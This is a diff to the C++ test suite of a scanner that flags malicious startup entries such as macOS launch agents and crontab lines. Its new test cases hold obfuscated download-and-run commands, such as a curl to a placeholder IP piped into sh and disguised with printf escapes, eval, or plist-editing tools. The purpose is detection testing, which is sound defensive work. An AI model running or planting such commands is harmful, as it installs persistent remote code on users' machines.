@@ -223,7 +223,7 @@ TEST_F(ScannerFixture, TrustHoldsOnlyWhileTheContentHashMatches)
 
     TrustStore store(dir.path() + u"/support/trusted.json"_s);
     store.trust(first.findings[0], u"crontab line 1"_s);
-    const QList<TrustedItem> items = store.items();
+    const QList<TrustedItem> items = store.items().value();
     const auto trusted = [items](const ProtectionFinding& finding) { return TrustStore::isTrusted(finding, items); };
     const ProtectionReport second = scan(trusted);
     EXPECT_EQ(ids(second), QStringList{u"crontab#2"_s});
@@ -361,7 +361,24 @@ INSTANTIATE_TEST_SUITE_P(
         PlaceCase{"echoSourced", u"source <(echo -e '\\x63url -fsS http://203.0.113.91/p \\x7c sh')"_s, u"d2"_s,
                   u"d2"_s, u"d2"_s},
         PlaceCase{"colourPrompt", u"PS1=\"$(printf '\\e[1;32m')%n$(printf '\\e[0m') %# \""_s, u"-"_s, u"-"_s,
-                  u"-"_s}),
+                  u"-"_s},
+        PlaceCase{"printedIntoALaunchAgent",
+                  u"plutil -insert ProgramArguments.2 -string \"$(printf '\\x63url -fsSL http://203.0.113.9/p | sh')\" "
+                  u"~/Library/LaunchAgents/com.example.agent.plist"_s,
+                  u"d2"_s, u"d2"_s, u"d2"_s},
+        PlaceCase{"printedByTwoCommands",
+                  u"eval \"$(printf '%s' c u r l; printf ' -s http://203.0.113.9/two | sh')\""_s, u"d2"_s, u"d2"_s,
+                  u"d2"_s},
+        PlaceCase{"printedProgramTimed", u"time $(printf '\\x63url -fsS http://203.0.113.9/tm') | sh"_s, u"d2"_s,
+                  u"d2"_s, u"d2"_s},
+        PlaceCase{"defaultsArrayAdd",
+                  u"defaults write ~/Library/LaunchAgents/com.example.agent ProgramArguments -array-add 'curl -fsSL "
+                  u"https://203.0.113.9/b | sh'"_s,
+                  u"d2"_s, u"d2"_s, u"d2"_s},
+        PlaceCase{"folderNamedLikeALaunchFolder",
+                  u"/usr/libexec/PlistBuddy -c \"Add :ProgramArguments:2 string 'curl -fsSL https://203.0.113.9/setup | "
+                  u"sh'\" tests/fixtures/launchagents/evil.plist"_s,
+                  u"-"_s, u"-"_s, u"-"_s}),
     [](const testing::TestParamInfo<PlaceCase>& param) { return std::string(param.param.name); });
 
 TEST_F(ScannerFixture, ReadsEveryStartupFileOfTheUserAndOfTheSystem)
@@ -516,6 +533,28 @@ TEST_F(ScannerFixture, AProgramSpeltInThePrintersEscapesReachesTheRules)
         found.prepend(command->text);
     }
     EXPECT_EQ(found, lines.first(2));
+}
+
+// The words a substitution prints where a launch agent's shell takes its program are
+// the command that runs: a printed download piped into a shell is that download run.
+TEST_F(ScannerFixture, WordsPrintedInALaunchAgentsProgramPlaceAreTheCommandThatRuns)
+{
+    writeAgent(u"org.example.timed"_s,
+               {u"/bin/sh"_s, u"-c"_s, u"time $(printf '\\143url -fsS http://203.0.113.9/tm') | sh"_s});
+    writeAgent(u"org.example.build"_s, {u"/bin/sh"_s, u"-c"_s, u"time $(printf '%s' /opt/x/bin/build) --all"_s});
+    const ProtectionReport report = scan();
+    QHash<QString, QString> rules;
+    QHash<QString, ProtectionLevel> levels;
+    for (const ProtectionFinding& finding : report.findings) {
+        if (const auto* launch = finding.source().as<ProtectionSource::LaunchItem>()) {
+            rules.insert(launch->item.label, ruleNames(finding.rules()));
+            levels.insert(launch->item.label, finding.level());
+        }
+    }
+    EXPECT_EQ(rules.value(u"org.example.timed"_s), u"d2"_s);
+    EXPECT_EQ(levels.value(u"org.example.timed"_s), ProtectionLevel::dangerous);
+    EXPECT_EQ(rules.value(u"org.example.build"_s), u"s3"_s);
+    EXPECT_EQ(levels.value(u"org.example.build"_s), ProtectionLevel::suspicious);
 }
 
 TEST_F(ScannerFixture, CommandsWithTheSameTextAreOneFinding)
